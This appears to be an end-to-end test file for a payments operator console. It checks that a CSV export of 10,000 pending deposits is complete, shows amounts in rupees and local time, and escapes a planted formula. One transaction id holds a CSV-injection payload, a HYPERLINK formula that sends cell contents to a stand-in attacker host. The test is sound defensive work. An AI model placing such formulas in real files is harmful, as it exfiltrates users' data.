import { randomBytes } from 'node:crypto';
import { readFile } from 'node:fs/promises';

import { openDatabaseFromEnv } from '@kerno/server/database';
import { defaultAccount } from '@kerno/server/operator';
import { expect, test } from '../support/fixtures';
import { newOperator, openConsole } from '../support/console';
import { requiredEnv } from '../support/outbox';

/**
 * An operator exports 10,000 pending deposits of an edition, one of them
 * with a spreadsheet formula for its transaction id, and opens the file:
 * every row is there (not the 1,000 a browser-side exporter stops at), in
 * rupees and the operator's zone, and the formula is text.
 */

const formula = '=HYPERLINK("http://evil.example/?leak="&A1,"Click to verify")';

/** Files `count` pending deposits for a user of `edition` straight into the journeys' database, the planted formula in one of them. */
async function fileDeposits(edition: string, count: number, tag: string): Promise<void> {
  const { db } = await openDatabaseFromEnv({ KERNO_DB: requiredEnv('KERNO_E2E_DB') });
  try {
    const user = await db.selectFrom('users').select('user_id').where('account_id', '=', edition).orderBy('id').executeTakeFirstOrThrow();
    const start = Date.now() - count * 1000;
    for (let from = 0; from < count; from += 500) {
      const rows = Array.from({ length: Math.min(500, count - from) }, (_, k) => {
        const i = from + k;
        return {
          account_id: edition,
          user_id: user.user_id,
          request_id: `export-${tag}-${i}`,
          amount_paise: 10_000 + i,
          claimed_approved: '2',
          app_name: 'Paytm',
          transaction_id: i === 4321 ? formula : `UPI${tag}${i}`,
          transaction_ref_id: `exp-${tag}-${i}`,
          upi_reply: '',
          status: 'pending' as const,
          decision_note: null,
          created_at: new Date(start + i * 1000).toISOString(),
          decided_at: null,
        };
      });
      await db.insertInto('deposit_requests').values(rows).execute();
    }
  } finally {
    await db.destroy();
  }
}

/** Another edition than the one the other journeys use, so its 10,000 requests stand in nobody's queue. */
async function quietEdition(): Promise<{ id: string; name: string }> {
  const { db } = await openDatabaseFromEnv({ KERNO_DB: requiredEnv('KERNO_E2E_DB') });
  try {
    const rows = await db.selectFrom('accounts').select(['id', 'name']).where('id', '!=', defaultAccount.toLowerCase()).execute();
    rows.sort((x, y) => x.id.localeCompare(y.id, 'en', { numeric: true }));
    return rows[rows.length - 1];
  } finally {
    await db.destroy();
  }
}

test('a cashier exports 10,000 pending deposits with a planted formula and opens the file', async ({ browser }) => {
  test.setTimeout(300_000);
  const edition = await quietEdition();
  const tag = randomBytes(3).toString('hex');
  await fileDeposits(edition.id, 10_000, tag);

  const cashier = await newOperator('cashier');
  const page = await openConsole(browser, cashier);
  await page.getByTestId('edition-picker').click();
  await page.getByRole('option', { name: `${edition.name} (${edition.id})` }).click();
  await page.getByRole('menuitem', { name: 'Deposits' }).click();
  await expect(page.getByTestId('deposits').locator('tbody tr').first()).toBeVisible();

  const [download] = await Promise.all([page.waitForEvent('download'), page.getByTestId('export-csv').click()]);
  expect(download.suggestedFilename()).toMatch(/^deposits-\d{4}-\d{2}-\d{2}\.csv$/);
  const text = (await readFile(await download.path(), 'utf8')).replace(/^\uFEFF/, '');
  const lines = text.split('\n').filter((l) => l !== '');
  expect(lines[0]).toBe('"#","Filed","Phone","Amount (₹)","Status","App said","Reference","Transaction id","Provider txn","Claims","Note","Decided"');
  const ours = lines.filter((l) => l.includes(`"exp-${tag}-`));
  expect(ours).toHaveLength(10_000);
  // Rupees, not paise; the operator's zone, not UTC ISO text.
  const first = ours.find((l) => l.includes(`"exp-${tag}-0"`))!;
  expect(first).toContain('"100.00"');
  expect(first).not.toMatch(/\d{4}-\d{2}-\d{2}T/);
  expect(first).toMatch(/"\d{2} [A-Z][a-z]{2} \d{4}, \d{2}:\d{2}:\d{2} [ap]m"/);
  // The formula is written as text a spreadsheet shows, never runs.
  const planted = ours.find((l) => l.includes(`"exp-${tag}-4321"`))!;
  expect(planted).toContain(`"'=HYPERLINK(""http://evil.example/?leak=""&A1,""Click to verify"")"`);
  expect(text).not.toMatch(/(^|,)"=/m);
  await page.context().close();
});
